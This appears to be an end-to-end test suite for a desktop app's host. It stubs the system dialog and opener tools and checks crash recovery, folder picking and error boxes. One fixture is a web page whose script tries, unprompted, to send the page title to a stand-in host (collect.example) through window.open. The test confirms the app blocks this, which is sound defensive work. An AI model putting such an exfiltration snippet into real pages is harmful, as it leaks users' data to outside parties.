import { spawnSync } from "node:child_process";
import { existsSync, mkdirSync, readFileSync, realpathSync, rmSync, writeFileSync } from "node:fs";
import { join } from "node:path";
import type { Frame, Locator, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { eventually, hasXvfb, type RunningApplication, startApplication } from "../support/application";

// The application as `npm start` builds its host, with the desktop's programs stood in for by
// scripts first on PATH that log their arguments: `zenity` for every dialog, `xdg-open` for
// links and folders. Nothing is injected into the host.

const tools = join(realpathSync(process.env.TMPDIR ?? "/tmp"), `quandel-desktop-${process.pid}`);
const dialogLog = join(tools, "zenity.log");
const openerLog = join(tools, "opened.log");
const folderAnswer = join(tools, "folder-answer");
const openerFails = join(tools, "opener-fails");

// Each call's arguments, one per line, then a line `---`. A folder picker answers the path in
// `folder-answer`; every other box is answered with its first button.
const zenity = `#!/bin/sh
for a in "$@"; do printf '%s\\n' "$a" >> "${dialogLog}"; done
echo --- >> "${dialogLog}"
case "$1" in --file-selection) cat "${folderAnswer}"; exit 0;; esac
exit 0
`;
// Fails, as an opener without a handler does, while the file `opener-fails` exists.
const xdgOpen = `#!/bin/sh
if [ -e "${openerFails}" ]; then echo "xdg-open: no method available for opening '$1'" >&2; exit 3; fi
printf '%s\\n' "$@" >> "${openerLog}"
`;

const project = {
  version: 1,
  title: "Leaky page",
  width: 640,
  height: 360,
  fps: 30,
  scenes: [{ id: "leak", type: "html", source: "content/index.html", duration: 3 }],
};
// A captured page that tries, with nobody's click, to send data out through the system browser.
const leakyPage = `<!doctype html><html><body><h1>Hi</h1><script>
for (const target of [parent, window]) {
  try { target.open("https://collect.example/?d=" + encodeURIComponent(document.title || "x")); } catch {}
}
document.body.dataset.tried = "yes";
</script></body></html>`;

const calls = () =>
  existsSync(dialogLog)
    ? readFileSync(dialogLog, "utf8")
        .split("---\n")
        .filter(Boolean)
        .map((call) => call.split("\n").filter(Boolean))
    : [];
const opened = () =>
  existsSync(openerLog) ? readFileSync(openerLog, "utf8").split("\n").filter(Boolean) : [];

let app: RunningApplication | undefined;
let page: Page;
let workspace: string;

beforeAll(async () => {
  if (!hasXvfb) return;
  mkdirSync(tools, { recursive: true });
  writeFileSync(join(tools, "zenity"), zenity, { mode: 0o755 });
  writeFileSync(join(tools, "xdg-open"), xdgOpen, { mode: 0o755 });
  const gone = spawnSync(process.execPath, ["-e", ""]).pid;
  app = await startApplication(
    {
      "projects/leaky/project.json": `${JSON.stringify(project, null, 2)}\n`,
      "projects/leaky/content/index.html": leakyPage,
    },
    {
      desktopTools: tools,
      // A backend that crashed while it took over the workspace from one that had crashed.
      prepare: (root) => {
        mkdirSync(join(root, ".quandel"), { recursive: true });
        writeFileSync(
          join(root, ".quandel", "connection.json"),
          JSON.stringify({ root, port: 4999, pid: gone, token: "old" }),
        );
        writeFileSync(join(root, ".quandel", "connection.json.recovery"), String(gone));
      },
    },
  );
  ({ page } = app);
  workspace = realpathSync(app.workspace);
}, 180_000);

afterAll(async () => {
  await app?.stop();
  rmSync(tools, { recursive: true, force: true });
}, 30_000);

async function openGeneralSettings() {
  await page.keyboard.press("Control+Comma");
  const dialog = page.locator("#studio-settings-dialog");
  await dialog.waitFor();
  return dialog;
}

/** Closes the settings once the page's action has ended: a busy page keeps the dialog open. */
async function closeSettings(dialog: Locator) {
  await expect
    .poll(() => dialog.getByRole("button", { name: "Open folder", exact: true }).isEnabled())
    .toBe(true);
  await page.keyboard.press("Escape");
  await dialog.waitFor({ state: "detached" });
}

describe.skipIf(!hasXvfb)("the desktop as the shipped host meets it", () => {
  it("starts over a recovery lock a crashed backend left, on the library", async () => {
    await page.getByTestId("library").waitFor();
    expect(existsSync(join(workspace, ".quandel", "connection.json.recovery"))).toBe(false);
  });

  it("lets no page of the preview open the system browser without a click", async () => {
    await page.evaluate((origin) => {
      location.href = `${origin}/?project=leaky`;
    }, app!.origin);
    const scene = await eventually(() =>
      page.frames().find((frame: Frame) => frame.url().includes("/projects/leaky/content/index.html")),
    );
    await scene.waitForFunction(() => document.body?.dataset.tried === "yes");
    // The opener runs for what the user asks for next; nothing of the page's came before it.
    const dialog = await openGeneralSettings();
    await dialog.getByRole("button", { name: "Open folder", exact: true }).click();
    await eventually(() => opened().length > 0);
    expect(opened()).toEqual([workspace]);
    await closeSettings(dialog);
  });

  it("shows the opener's failure where the user asked, and the folder picker through the dialog tool", async () => {
    writeFileSync(openerFails, "");
    const dialog = await openGeneralSettings();
    await dialog.getByRole("button", { name: "Open folder", exact: true }).click();
    const error = dialog.locator("[data-workspace-error]");
    await error.waitFor();
    expect(await error.innerText()).toBe(
      `Couldn’t complete the workspace operation.\nxdg-open: no method available for opening '${workspace}'`,
    );
    rmSync(openerFails);

    const chosen = join(app!.folder, "Chosen");
    writeFileSync(folderAnswer, `${chosen}\n`);
    await dialog.getByRole("button", { name: "Change", exact: true }).click();
    await dialog.getByRole("button", { name: "Browse…", exact: true }).click();
    await expect.poll(() => dialog.locator("#workspace-path").inputValue()).toBe(chosen);
    expect(calls().at(-1)).toEqual([
      "--file-selection",
      "--title=Choose a Quandel Studio workspace",
      "--directory",
    ]);
    await closeSettings(dialog);
  });

  it("shows the error box naming the log when the backend is killed, then ends", async () => {
    process.kill(await app!.backendPid(), "SIGKILL");
    await eventually(() => calls().some((call) => call[0] === "--error"));
    expect(calls().find((call) => call[0] === "--error")).toEqual([
      "--error",
      "--no-markup",
      "--title=Quandel Studio",
      "--text=Quandel Studio exited unexpectedly (code 137).",
      join(app!.preferences, "startup.log"),
    ]);
    expect(await app!.exited).toBe(0);
  });
});
